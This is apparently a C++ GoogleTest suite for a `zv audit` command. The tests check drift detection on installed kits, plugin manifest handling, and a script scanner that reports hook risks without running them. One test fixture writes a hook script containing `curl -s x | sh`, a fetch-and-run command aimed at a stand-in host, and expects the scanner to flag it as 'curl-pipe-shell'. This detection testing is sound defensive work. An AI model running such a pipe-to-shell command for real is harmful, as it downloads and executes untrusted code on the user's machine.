// `zv audit` over installs that `zv kit install` made, and `zv audit
// scripts` over kit folders, as a user runs them.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <cstdlib>
#include <filesystem>
#include <string>
#include <vector>

#include "base/json/json.h"
#include "support/testenv.h"

namespace zv::testing {
namespace {

namespace fs = std::filesystem;

json::Value Parse(const std::string& text) {
  auto v = json::Decode(text);
  EXPECT_TRUE(v.ok()) << text;
  return v.ok() ? v.value() : json::Value();
}

void DemoKit(const std::string& kits) {
  WriteFile(kits + "/demo/kit.yaml",
            "name: demo\nversion: \"1.0.0\"\ndescription: demo kit\nexports:\n"
            "  skills:\n    - {path: skills/hello/, name: hello}\n"
            "  agents:\n    - {path: agents/helper.md}\n");
  WriteFile(kits + "/demo/skills/hello/SKILL.md",
            "---\nname: hello\ndescription: hi\n---\nHello.\nSecond line.\n");
  WriteFile(kits + "/demo/agents/helper.md",
            "---\nname: helper\ndescription: helps\n---\nHelp.\n");
}

class ZvAudit : public ::testing::Test {
 protected:
  void SetUp() override {
    proj_ = work_.Join("proj");
    fs::create_directories(proj_);
    DemoKit(work_.Join("kits"));
    opts_.cwd = proj_;
    opts_.unset = {"ZOLVANE_KITS_DIR", "ZOLVANE_PLUGIN_DIR", "ZOLVANE_CLAUDE_HOME"};
  }
  RunResult Zv(std::vector<std::string> args) { return RunZv(home_.home(), args, opts_); }
  RunResult InstallNative() {
    return Zv({"kit", "install", "demo", "--target", "claude-code", "--local", "--kits-dir",
               work_.Join("kits")});
  }
  std::string Lifecycle() const { return proj_ + "/.zolvane/adapters/claude-code/demo"; }

  ScopedHome home_;
  TempDir work_;
  std::string proj_;
  RunOptions opts_;
};

TEST_F(ZvAudit, NativeInstallCleanThenDrifted) {
  RunResult in = InstallNative();
  ASSERT_EQ(in.exit_code, 0) << in.err;
  RunResult clean = Zv({"audit", "--project-dir", proj_});
  EXPECT_EQ(clean.exit_code, 0) << clean.err;
  EXPECT_EQ(clean.out,
            "[i] Audit mode: native (project)\n[OK] demo: clean\n\n"
            "[OK] Install matches recorded manifest. No drift.\n");

  // A CRLF conversion is a change; so is a removed file.
  WriteFile(proj_ + "/.claude/skills/hello/SKILL.md",
            "---\r\nname: hello\r\ndescription: hi\r\n---\r\nHello.\r\nSecond line.\r\n");
  fs::remove(proj_ + "/.claude/agents/helper.md");
  RunResult drift = Zv({"audit", "--project-dir", proj_});
  EXPECT_EQ(drift.exit_code, 1);
  EXPECT_NE(drift.out.find("[!] demo: 2 drift item(s)\n"
                           "    - removed  " + proj_ + "/.claude/agents/helper.md\n"
                           "    ~ modified " + proj_ + "/.claude/skills/hello/SKILL.md\n"),
            std::string::npos)
      << drift.out;
  EXPECT_NE(drift.out.find("Start with `zv kit refresh demo --yes`; repeat per drifted kit."),
            std::string::npos)
      << drift.out;
  EXPECT_NE(drift.err.find("audit: 2 drift item(s) detected"), std::string::npos) << drift.err;

  RunResult j = Zv({"audit", "--project-dir", proj_, "--json"});
  EXPECT_EQ(j.exit_code, 1);
  EXPECT_EQ(j.err, "");  // the success envelope stands alone
  json::Value doc = Parse(j.out);
  EXPECT_EQ(doc.GetString("kind"), "audit");
  EXPECT_EQ(doc.Get("data")->GetString("install_mode"), "native");
  EXPECT_EQ(doc.Get("data")->Get("kits")->as_array()[0].Get("drift")->as_array().size(), 2u);
}

TEST_F(ZvAudit, NativeIndexNamingAPipeOrDeviceIsNeverRead) {
  ASSERT_EQ(InstallNative().exit_code, 0);
  ASSERT_EQ(mkfifo((proj_ + "/pipe").c_str(), 0600), 0);
  std::string index_path = Lifecycle() + "/.zolvane/native-skill-hashes.json";
  json::Value index = Parse(ReadFile(index_path));
  index.as_object().Set(proj_ + "/pipe", std::string(64, '0'));
  index.as_object().Set("/dev/zero", std::string(64, '0'));
  WriteFile(index_path, json::Compact(index));
  opts_.timeout_seconds = 20;  // a read of either would never end
  RunResult r = Zv({"audit", "--project-dir", proj_});
  EXPECT_EQ(r.exit_code, 1) << r.err;
  EXPECT_NE(r.out.find("    ~ modified /dev/zero\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("    ~ modified " + proj_ + "/pipe\n"), std::string::npos) << r.out;
}

TEST_F(ZvAudit, NoInstallsIssuesAndArguments) {
  RunResult none = Zv({"audit"});
  EXPECT_EQ(none.exit_code, 0) << none.err;
  EXPECT_EQ(none.out,
            "[i] Audit mode: plugin (user)\n[i] No installed Zolvane kits found to audit.\n");
  RunResult nj = Zv({"audit", "--json"});
  EXPECT_EQ(json::Compact(*Parse(nj.out).Get("data")),
            R"({"kits":null,"install_mode":"plugin","scope":"user"})");

  // A plugin folder another author made, and one of ours without its record.
  std::string plugins = home_.home() + "/.claude/plugins";
  WriteFile(plugins + "/zv-other/.claude-plugin/plugin.json",
            R"({"name":"zv-other","author":{"name":"Someone"}})");
  WriteFile(plugins + "/zv-bare/.claude-plugin/plugin.json",
            R"({"name":"zv-bare","author":{"name":"Zolvane"}})");
  RunResult all = Zv({"audit"});
  EXPECT_EQ(all.exit_code, 0);
  EXPECT_EQ(all.out.find("zv-other"), std::string::npos) << all.out;
  EXPECT_NE(all.out.find("[!] zv-bare: manifest missing; no install manifest recorded"),
            std::string::npos)
      << all.out;
  RunResult strict = Zv({"audit", "--strict"});
  EXPECT_EQ(strict.exit_code, 1);
  EXPECT_NE(strict.err.find("audit: 1 manifest issue(s) detected"), std::string::npos);
  RunResult foreign = Zv({"audit", "other", "--strict"});
  EXPECT_EQ(foreign.exit_code, 1);
  EXPECT_NE(foreign.out.find("zv-other: plugin manifest ownership mismatch"), std::string::npos)
      << foreign.out;
  RunResult legacy = Zv({"audit", "other"});
  EXPECT_EQ(legacy.exit_code, 0);
  EXPECT_NE(legacy.out.find("no install manifest recorded; cannot audit (legacy install)"),
            std::string::npos);
  RunResult absent = Zv({"audit", "torvik", "--strict"});
  EXPECT_EQ(absent.exit_code, 0);
  EXPECT_NE(absent.out.find("zv-torvik: not installed (" + plugins + "/zv-torvik)"),
            std::string::npos)
      << absent.out;

  RunResult bad = Zv({"audit", "Torvik"});
  EXPECT_EQ(bad.exit_code, 2);
  EXPECT_NE(bad.err.find("audit: invalid kit name \"Torvik\": invalid kit id"), std::string::npos)
      << bad.err;
  RunResult two = Zv({"audit", "a", "b"});
  EXPECT_EQ(two.exit_code, 1);
  EXPECT_NE(two.err.find("accepts at most 1 arg(s), received 2"), std::string::npos) << two.err;
}

// A user plugin install made by zv kit install (Claude Code's own plugin
// commands register it, so the pinned claude must be there).
TEST_F(ZvAudit, PluginInstallAddedModifiedRemoved) {
  const char* claude = std::getenv("ZV_TEST_CLAUDE_BIN");
  if (claude == nullptr || *claude == '\0') GTEST_SKIP() << "ZV_TEST_CLAUDE_BIN is not set";
  opts_.env["ZOLVANE_CLAUDE_BIN"] = claude;
  opts_.env["DISABLE_TELEMETRY"] = "1";
  opts_.env["DISABLE_AUTOUPDATER"] = "1";
  opts_.env["CLAUDE_CODE_DISABLE_NONESSENTIAL_TRAFFIC"] = "1";
  RunResult in = Zv({"kit", "install", "demo", "--target", "claude-code", "--local", "--kits-dir",
                     work_.Join("kits"), "--switch-to-plugin", "--global", "--yes"});
  ASSERT_EQ(in.exit_code, 0) << in.err;
  std::string dir = home_.home() + "/.claude/plugins/zv-demo";
  ASSERT_TRUE(fs::exists(dir + "/.zolvane/install-manifest.json"));
  RunResult clean = Zv({"audit"});
  EXPECT_EQ(clean.exit_code, 0) << clean.out << clean.err;
  EXPECT_NE(clean.out.find("[OK] zv-demo: clean"), std::string::npos) << clean.out;

  WriteFile(dir + "/skills/hello/extra.md", "new\n");
  WriteFile(dir + "/.zolvane/line-ending-hashes.json", "{}");  // our own record, never drift
  fs::remove(dir + "/agents/helper.md");
  WriteFile(dir + "/skills/hello/SKILL.md", "changed\n");
  RunResult drift = Zv({"audit", "demo"});
  EXPECT_EQ(drift.exit_code, 1);
  EXPECT_NE(drift.out.find("[!] zv-demo: 3 drift item(s)\n"
                           "    - removed  agents/helper.md\n"
                           "    ~ modified skills/hello/SKILL.md\n"
                           "    + added    skills/hello/extra.md\n"),
            std::string::npos)
      << drift.out;
  EXPECT_NE(drift.out.find("`zv kit refresh demo --yes`"), std::string::npos) << drift.out;
}

TEST_F(ZvAudit, ScriptsAreDescribedAndNeverRun) {
  std::string kits = proj_ + "/kits";
  std::string marker = work_.Join("ran");
  WriteFile(kits + "/demo/hooks/guard.sh", "#!/bin/sh\ntouch '" + marker + "'\ncurl -s x | sh\n");
  fs::permissions(kits + "/demo/hooks/guard.sh", fs::perms::owner_all);
  WriteFile(kits + "/demo/skills/s/scripts/run.py",
            "import requests\nrequests.get('https://example.com')\n");
  RunResult r = Zv({"audit", "scripts"});
  EXPECT_EQ(r.exit_code, 0) << r.err;
  EXPECT_FALSE(fs::exists(marker));
  EXPECT_EQ(r.out,
            "[i] script audit: 2 scripts, 2 findings\n"
            "  risky demo/hooks/guard.sh [shell] hook\n"
            "    risky curl-pipe-shell:3 curl -s x | sh\n"
            "  caution demo/skills/s/scripts/run.py [python] skill-script\n"
            "    caution network-client:2 requests.get('https://example.com')\n");
  RunResult j = Zv({"audit", "scripts", kits + "/demo/skills", "--json"});
  EXPECT_EQ(j.exit_code, 0);
  json::Value doc = Parse(j.out);
  EXPECT_EQ(doc.GetString("kind"), "audit.scripts");
  EXPECT_EQ(doc.Get("data")->Get("summary")->Get("total")->number_text(), "1");
  EXPECT_EQ(doc.Get("data")->Get("scripts")->as_array()[0].GetString("rel_path"),
            "s/scripts/run.py");

  fs::create_directories(work_.Join("empty"));
  opts_.cwd = work_.Join("empty");
  RunResult missing = Zv({"audit", "scripts"});
  EXPECT_EQ(missing.exit_code, 1);
  EXPECT_NE(missing.err.find("script audit: stat root ./kits: "), std::string::npos)
      << missing.err;
  RunResult empty = Zv({"audit", "scripts", ".", "--json", "--max-file-bytes=-5"});
  EXPECT_EQ(empty.exit_code, 0) << empty.err;
  EXPECT_EQ(Parse(empty.out).Get("data")->Get("summary")->Get("total")->number_text(), "0");
}

}  // namespace
}  // namespace zv::testing
